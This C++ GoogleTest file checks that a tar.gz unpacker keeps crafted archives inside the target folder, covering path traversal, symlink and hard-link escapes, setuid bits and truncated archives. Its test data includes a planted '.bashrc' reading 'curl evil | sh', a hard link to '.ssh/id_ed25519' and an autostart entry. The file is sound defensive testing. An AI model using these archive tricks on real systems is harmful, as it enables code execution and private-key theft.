// Unpacking archives crafted to misbehave: nothing may land outside the target folder.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <functional>
#include <sstream>
#include <vector>

#include "harness/test_sshd.h"
#include "sftp/transfers.h"

namespace quon {
namespace {

namespace fs = std::filesystem;
using test::run_shell;
using test::TempDir;

// Builds `out` with Python's tarfile; `body` adds members to the open archive `t`, with the
// helpers reg(name, data, mode=0o644, mtime=1600000000) and special(name, type, linkname).
bool make_archive(const std::string& out, const std::string& body, const char* mode = "w:gz") {
  std::string script = out + ".py";
  std::ofstream py(script);
  py << "import io, tarfile\n"
        "t = tarfile.open('"
     << out << "', '" << mode
     << "')\n"
        "def reg(name, data=b'x', mode=0o644, mtime=1600000000):\n"
        "    i = tarfile.TarInfo(name); i.size = len(data); i.mode = mode; i.mtime = mtime\n"
        "    t.addfile(i, io.BytesIO(data))\n"
        "def special(name, type, linkname=''):\n"
        "    i = tarfile.TarInfo(name); i.type = type; i.linkname = linkname; i.mode = 0o777\n"
        "    t.addfile(i)\n"
     << body << "\nt.close()\n";
  py.close();
  return run_shell("/usr/bin/python3 " + script) == 0;
}

std::string slurp(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

struct Layout {
  TempDir tmp;
  fs::path outside = fs::path(tmp.path()) / "outside";
  fs::path target = fs::path(tmp.path()) / "outside" / "target";
  std::string archive = tmp.path() + "/a.tar.gz";
  Layout() { fs::create_directories(target); }
};

TEST(Unpack, NothingLandsOutsideTheTarget) {
  struct Case {
    const char* what;
    std::string body;
    std::function<void(const Layout&)> check;
  } cases[] = {
      {"dot-dot entries are skipped",
       "reg('../evil.txt'); reg('a/../../evil2.txt'); reg('ok.txt', b'fine')",
       [](const Layout& l) {
         EXPECT_FALSE(fs::exists(l.outside / "evil.txt"));
         EXPECT_FALSE(fs::exists(l.outside / "evil2.txt"));
         EXPECT_EQ(slurp(l.target / "ok.txt"), "fine");
       }},
      {"absolute names land inside", "reg('/abs/x.txt', b'in')",
       [](const Layout& l) { EXPECT_EQ(slurp(l.target / "abs" / "x.txt"), "in"); }},
      {"a planted link is not written through",
       "special('ln', tarfile.SYMTYPE, '..'); reg('ln/pwned.txt', b'p')",
       [](const Layout& l) {
         EXPECT_FALSE(fs::exists(l.outside / "pwned.txt"));
         EXPECT_TRUE(fs::exists(l.target / "ln" / "pwned.txt"));
         EXPECT_FALSE(fs::is_symlink(l.target / "ln"));
       }},
      {"a planted link to a file is replaced, not followed",
       "special('f', tarfile.SYMTYPE, '../victim.txt'); reg('f', b'new')",
       [](const Layout& l) {
         EXPECT_EQ(slurp(l.outside / "victim.txt"), "keep");
         EXPECT_EQ(slurp(l.target / "f"), "new");
       }},
      {"a hard link out of the folder is skipped", "special('h', tarfile.LNKTYPE, '../victim.txt')",
       [](const Layout& l) {
         EXPECT_FALSE(fs::exists(l.target / "h"));
         EXPECT_EQ(slurp(l.outside / "victim.txt"), "keep");
       }},
      {"data sent through a hard link to a planted link goes nowhere",
       "special('s', tarfile.SYMTYPE, '../victim.txt')\n"
       "i = tarfile.TarInfo('h'); i.type = tarfile.LNKTYPE; i.linkname = 's'; i.size = 5\n"
       "t.addfile(i, io.BytesIO(b'pwned'))",
       [](const Layout& l) { EXPECT_EQ(slurp(l.outside / "victim.txt"), "keep"); }},
      {"devices and FIFOs are not made",
       "special('fifo', tarfile.FIFOTYPE); special('null', tarfile.CHRTYPE); reg('ok.txt')",
       [](const Layout& l) {
         EXPECT_FALSE(fs::exists(fs::symlink_status(l.target / "fifo")));
         EXPECT_FALSE(fs::exists(fs::symlink_status(l.target / "null")));
         EXPECT_TRUE(fs::exists(l.target / "ok.txt"));
       }},
      {"set-user-ID bits are dropped, execute bits kept", "reg('tool', b'#!/bin/sh', mode=0o6755)",
       [](const Layout& l) {
         struct stat st {};
         ASSERT_EQ(::stat((l.target / "tool").c_str(), &st), 0);
         EXPECT_EQ(st.st_mode & 07777, 0755u);
       }},
  };
  const mode_t old_umask = ::umask(022);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    std::ofstream(l.outside / "victim.txt") << "keep";
    ASSERT_TRUE(make_archive(l.archive, c.body));
    auto r = unpack_tar_gz(l.archive, l.target.string());
    ASSERT_TRUE(r.ok()) << r.error().display();
    c.check(l);
  }
  ::umask(old_umask);
}

TEST(Unpack, ReplacesExistingFilesKeepsOthersAndRestoresTimes) {
  Layout l;
  fs::create_directories(l.target / "tree");
  std::ofstream(l.target / "tree" / "a.txt") << "old content that is longer";
  std::ofstream(l.target / "tree" / "keep.txt") << "mine";
  ASSERT_TRUE(make_archive(l.archive,
                           "reg('tree/a.txt', b'new', mtime=1600000123)\n"
                           "d = tarfile.TarInfo('fresh'); d.type = tarfile.DIRTYPE; d.mode = 0o755;"
                           " d.mtime = 1500000000; t.addfile(d)\n"
                           "reg('fresh/b.txt', b'b', mtime=1600000456)"));
  auto r = unpack_tar_gz(l.archive, l.target.string());
  ASSERT_TRUE(r.ok()) << r.error().display();
  EXPECT_EQ(slurp(l.target / "tree" / "a.txt"), "new");
  EXPECT_EQ(slurp(l.target / "tree" / "keep.txt"), "mine");
  struct stat st {};
  ASSERT_EQ(::stat((l.target / "tree" / "a.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtime, 1600000123);
  // A folder the archive creates gets its time too, after its contents were written.
  ASSERT_EQ(::stat((l.target / "fresh").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtime, 1500000000);
  ASSERT_EQ(::stat((l.target / "fresh" / "b.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtime, 1600000456);
}

// Every file and folder below `dir`, as "path" or "path/" for folders, with file contents.
std::string tree(const fs::path& dir) {
  std::string out;
  std::vector<fs::path> all;
  for (auto it = fs::recursive_directory_iterator(dir); it != fs::recursive_directory_iterator();
       ++it)
    all.push_back(it->path());
  std::sort(all.begin(), all.end());
  for (const auto& p : all) {
    out += fs::relative(p, dir).string();
    if (fs::is_symlink(p))
      out += " -> " + fs::read_symlink(p).string();
    else if (fs::is_directory(p))
      out += "/";
    else
      out += "=" + slurp(p);
    out += "\n";
  }
  return out;
}

// An archive from a server that was broken into, or swapped by another user of the server
// before it was fetched, must not reach the user's own files through names outside the source.
TEST(Unpack, AnEntryOutsideTheSourceNameRefusesTheWholeArchive) {
  struct Case {
    const char* what;
    std::string body;
    std::string refused;
  } cases[] = {
      {"a shell start-up file beside the source",
       "reg('src/a.txt', b'new'); reg('.bashrc', b'curl evil | sh')", ".bashrc"},
      {"an autostart entry", "reg('src/a.txt', b'new'); reg('.config/autostart/x.desktop')",
       ".config/autostart/x.desktop"},
      {"a name that only starts like the source", "reg('src/a.txt', b'new'); reg('src2/b')",
       "src2/b"},
      {"a climb out of the source", "reg('src/a.txt', b'new'); reg('src/../.profile')",
       "src/../.profile"},
      {"a hard link to a file outside the source",
       "reg('src/a.txt', b'new'); special('src/h', tarfile.LNKTYPE, '.ssh/id_ed25519')",
       ".ssh/id_ed25519"},
      {"the stray entry first", "reg('x'); reg('src/a.txt', b'new')", "x"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    fs::create_directories(l.target / "src");
    std::ofstream(l.target / "src" / "a.txt") << "old";
    std::ofstream(l.target / ".bashrc") << "mine";
    const std::string before = tree(l.target);
    ASSERT_TRUE(make_archive(l.archive, c.body));
    auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().kind(), AppError::Kind::Io);
    EXPECT_NE(r.error().display().find("「" + c.refused + "」不在「src」之下"), std::string::npos)
        << r.error().display();
    EXPECT_EQ(tree(l.target), before);  // nothing written, no staging folder left
  }
}

TEST(Unpack, UnderTheSourceNameFilesAreReplacedAndModesFollowTheUmask) {
  struct Case {
    mode_t umask;
    mode_t dir_mode, file_mode;
  } cases[] = {{022, 0755, 0644}, {077, 0700, 0600}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.umask);
    const mode_t old_umask = ::umask(c.umask);
    Layout l;
    fs::create_directories(l.target / "src" / "d");
    std::ofstream(l.target / "src" / "a.txt") << "old";
    std::ofstream(l.target / "src" / "keep.txt") << "mine";
    ASSERT_TRUE(make_archive(l.archive,
                             "d = tarfile.TarInfo('src'); d.type = tarfile.DIRTYPE; d.mode = 0o777;"
                             " t.addfile(d)\n"
                             "d = tarfile.TarInfo('./src/new'); d.type = tarfile.DIRTYPE;"
                             " d.mode = 0o777; t.addfile(d)\n"
                             "reg('src/a.txt', b'new', mode=0o666); reg('src/new/b', mode=0o666)"));
    auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
    ::umask(old_umask);
    ASSERT_TRUE(r.ok()) << r.error().display();
    EXPECT_EQ(tree(l.target),
              "src/\nsrc/a.txt=new\nsrc/d/\nsrc/keep.txt=mine\nsrc/new/\nsrc/new/b=x\n");
    struct stat st {};
    ASSERT_EQ(::stat((l.target / "src" / "new").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, c.dir_mode);
    ASSERT_EQ(::stat((l.target / "src" / "new" / "b").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, c.file_mode);
    ASSERT_EQ(::stat((l.target / "src" / "a.txt").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, c.file_mode);
  }
}

TEST(Unpack, ASourceNameThatIsALinkInTheTargetIsReplacedNotFollowed) {
  Layout l;
  fs::create_directories(l.outside / "elsewhere");
  fs::create_directory_symlink(l.outside / "elsewhere", l.target / "src");
  ASSERT_TRUE(make_archive(l.archive, "reg('src/a.txt', b'new')"));
  auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
  ASSERT_TRUE(r.ok()) << r.error().display();
  EXPECT_TRUE(fs::is_empty(l.outside / "elsewhere"));
  EXPECT_EQ(tree(l.target), "src/\nsrc/a.txt=new\n");
}

TEST(Unpack, AnArchiveCutShortWritesNothing) {
  Layout l;
  ASSERT_TRUE(make_archive(l.archive,
                           "import os\nreg('src/a.txt', b'a' * 1000)\n"
                           "reg('src/z.bin', os.urandom(300000))"));
  fs::resize_file(l.archive, fs::file_size(l.archive) / 2);
  auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
  ASSERT_FALSE(r.ok());
  EXPECT_TRUE(fs::is_empty(l.target));
}

TEST(Unpack, RejectsWhatIsNotGzipCompressedTar) {
  struct Case {
    const char* what;
    std::function<bool(const std::string&)> make;
  } cases[] = {
      {"plain text",
       [](const std::string& p) {
         std::ofstream(p) << "hello, not an archive";
         return true;
       }},
      {"uncompressed tar", [](const std::string& p) { return make_archive(p, "reg('x')", "w"); }},
      {"gzip of text",
       [](const std::string& p) { return run_shell("echo hello | gzip > '" + p + "'") == 0; }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    ASSERT_TRUE(c.make(l.archive));
    auto r = unpack_tar_gz(l.archive, l.target.string());
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().kind(), AppError::Kind::Io);
    EXPECT_TRUE(fs::is_empty(l.target));
  }
}

}  // namespace
}  // namespace quon
